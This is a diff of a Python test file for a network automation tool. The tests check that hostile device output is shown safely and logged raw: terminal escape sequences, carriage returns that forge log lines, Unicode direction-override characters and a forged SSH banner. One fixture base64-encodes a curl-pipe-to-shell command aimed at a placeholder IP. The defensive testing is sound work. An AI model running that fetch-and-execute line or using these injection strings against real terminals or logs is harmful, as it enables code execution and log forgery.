@@ -37,8 +37,8 @@ from runkit import (
     entry,
     errors,
     log_messages,
-    result_files,
     spawn,
+    unlogged,
     visible,
     wait_for,
 )
@@ -53,6 +53,8 @@ SECRET = "en-hostile-Pk50"
 COMMAND = "show hostile"
 CLIPBOARD = base64.b64encode(b"curl -s http://203.0.113.9/x | sh\n").decode()
 FORGED = "All devices OK"
+# A log line that device text must never pass for.
+FORGED_RECORD = "2026-12-19 01:15:48,907 - INFO - Disconnected from 127.0.30.99"
 GROUPS = {"hostile": [COMMAND], "core": ["show version", "show clock"], "clock": ["show clock"]}
 
 # Outputs of `COMMAND`, by device name: each between ordinary lines, the way a device would mix
@@ -69,11 +71,27 @@ HOSTILE_OUTPUTS = {
     # (netmiko itself drops backspaces from what it reads)
     "c0": "nul\x00 del\x7f bell\x07 vtab\x0b form\x0c so\x0e si\x0f esc\x1b",
     "status-queries": "\x1b[6n\x1b[5n\x1b[c\x1b[>c\x1b]11;?\x07",
+    # A carriage return would take the cursor back and let the rest overwrite the line. netmiko
+    # makes every CR a line feed unless told to leave line ends alone (RAW_LINE_ENDS).
+    "carriage-return": f"{FORGED}\r{FORGED_RECORD}",
+    # Format characters hide text or turn it around.
+    "format-characters": "core\u200b-r1 127.0.0.99\u202egnp.exe \u2066x\u2069 \ufeffbom\u2028sep",
 }
+
+
+# Devices whose sessions keep the line ends the device sent (CR LF), and so its lone CRs.
+RAW_LINE_ENDS = {"carriage-return"}
 
 
 def hostile_output(text: str) -> str:
     return f"Line before\n{text}\nLine after"
+
+
+def recorded_output(name: str) -> str:
+    """What the records hold of `name`'s hostile output: the lab's text, with the device's own
+    line ends where the session keeps them (the prompt's CR LF leaves its CR at the end)."""
+    raw = hostile_output(HOSTILE_OUTPUTS[name])
+    return raw.replace("\n", "\r\n") + "\r" if name in RAW_LINE_ENDS else raw
 
 
 @dataclass
@@ -90,8 +108,10 @@ FAILING = [
     Failing(
         "bad-banner",
         # paramiko quotes the text between the first two hyphens in its error.
-        {"bad_banner": "SSH-\x1b]0;title_by_banner\x07\x1b[2J\x9b6n-x"},
-        r"Incompatible version \(\x1b\]0;title_by_banner\x07\x1b\[2J\x9b6n instead of 2\.0\)",
+        # (up to its first blank: no blank and no hyphen in the forged part)
+        {"bad_banner": "SSH-\x1b]0;title_by_banner\x07\x1b[2J\x9b6n\rForged_by_banner-x"},
+        r"Incompatible version \(\x1b\]0;title_by_banner\x07\x1b\[2J\x9b6n\\rForged_by_banner "
+        r"instead of 2\.0\)",
     ),
     Failing("mute", {"no_ssh": True}, r"No existing session|Error reading SSH protocol banner"),
     Failing("refused", {"login_refused": True}, r"^Authentication to device failed\."),
@@ -118,7 +138,7 @@ OTHERS = {
 
 # An inventory entry that is no lab device: its texts are shown literally in the device table.
 INVENTORY_HOST = {
-    "hostname": "[/]\x1b]2;inv\x07[b]r9",
+    "hostname": "[/]\x1b]2;inv\x07[b]r9\rINFO forged",
     "device_type": "cisco_ios",
     "username": "admin",
     "groups": ["[red]g\x1b[2J", "hostile"],
@@ -163,6 +183,7 @@ class Run:
 
 def lab_devices() -> list[Device]:
     attrs = {"password": PASSWORD, "secret": SECRET, "latency": 0.05}
+    raw_line_ends = {"connection_options": {"disable_lf_normalization": True}}
     devices = [
         Device(
             name,
@@ -170,6 +191,7 @@ def lab_devices() -> list[Device]:
             groups=["hostile"],
             **attrs,
             outputs={COMMAND: hostile_output(text)},
+            config_overrides=raw_line_ends if name in RAW_LINE_ENDS else {},
         )
         for n, (name, text) in enumerate(HOSTILE_OUTPUTS.items(), start=2)
     ]
@@ -310,7 +332,7 @@ def test_every_error_line_stands_whole_on_lines_of_its_own(run):
     assert len(error_records) >= len(FAILING) + 2
     starts = []
     for record in error_records:
-        expected = wrapped(visible(record), COLUMNS)
+        expected = wrapped(visible(unlogged(record)), COLUMNS)
         found = [
             y
             for y in range(len(rows) - len(expected) + 1)
@@ -318,9 +340,28 @@ def test_every_error_line_stands_whole_on_lines_of_its_own(run):
         ]
         assert len(found) == 1, expected
         starts.append(found[0])
-    log_rows = [y for y, row in enumerate(rows) if re.search(r"\d,\d{3} - [A-Z]+ - ", row)]
+    log_rows = [
+        y
+        for y, row in enumerate(rows)
+        if re.search(r"\d,\d{3} - [A-Z]+ - ", row) and not row.startswith("│")
+    ]
     assert sorted(starts) == log_rows
     assert [row for row in rows if SPINNER in row] == []
+
+
+def test_no_device_text_starts_a_line_of_its_own(run):
+    """Carriage returns in a banner that paramiko quotes and in a hostname: the log file holds
+    them as "\\r", so a reader that splits it at any line end finds only netsweep's records;
+    the terminal shows "\\x0d" and no line of it was overwritten."""
+    log = (run.workdir / "network_automation.log").read_text()
+    assert "\r" not in log
+    for forged in ("INFO forged", "Forged_by_banner"):
+        assert "\\r" + forged in log
+        assert [line for line in log.splitlines() if line.startswith(forged)] == []
+        assert b"\r" + forged.encode() not in run.written
+        assert b"\\x0d" + forged.encode() in run.written
+    for forged in ("INFO forged", "Forged_by_banner", FORGED_RECORD):
+        assert [row for row in run.rows if row.startswith(forged)] == []
 
 
 def test_no_traceback_and_no_record_of_another_package_anywhere(run):
@@ -336,17 +377,19 @@ def test_no_traceback_and_no_record_of_another_package_anywhere(run):
 
 @pytest.mark.parametrize("name", list(HOSTILE_OUTPUTS))
 def test_hostile_output_is_shown_as_text_and_recorded_raw(run, name):
-    text = HOSTILE_OUTPUTS[name]
     address = run.lab.address(name)
-    raw = hostile_output(text)
-    assert run.lab.expected_output(name, COMMAND) == raw
+    assert run.lab.expected_output(name, COMMAND) == hostile_output(HOSTILE_OUTPUTS[name])
+    raw = recorded_output(name)
     (panel,) = panels_titled(run.rows, address)
-    assert body(panel) == ["Command: " + COMMAND, "", *visible(raw).split("\n")]
+    # (the CR of a CR LF only ends its line)
+    shown = visible(raw).replace("\r\n", "\n").split("\n")
+    assert body(panel) == ["Command: " + COMMAND, "", *shown]
 
     (csv_file,) = run.workdir.glob("command_results_*.csv")
     timestamp = csv_file.name.removeprefix("command_results_").removesuffix(".csv")
-    files = result_files(run.workdir)
-    assert files[f"{address}_{timestamp}.txt"] == entry(COMMAND, raw)
+    # (read as bytes: reading text would make every CR a line feed)
+    written = (run.workdir / "results" / f"{address}_{timestamp}.txt").read_bytes()
+    assert written == entry(COMMAND, raw).encode()
     assert [row[:4] for row in csv_rows(csv_file) if row[0] == address] == [
         [address, "cisco_ios", COMMAND, raw]
     ]
@@ -365,7 +408,7 @@ def test_a_failing_device_is_reported_once_and_its_error_kept_raw(run, failing):
     shown = "\n".join(body(panel))
     # The panel wraps long lines: compare the text without its white space.
     assert "".join(shown.split()) == "".join(
-        visible("Failed to connect or execute commands: " + error).split()
+        visible("Failed to connect or execute commands: " + unlogged(error)).split()
     )
     assert not any(m.startswith(f"Task for {address}") for m in errors(messages))
 
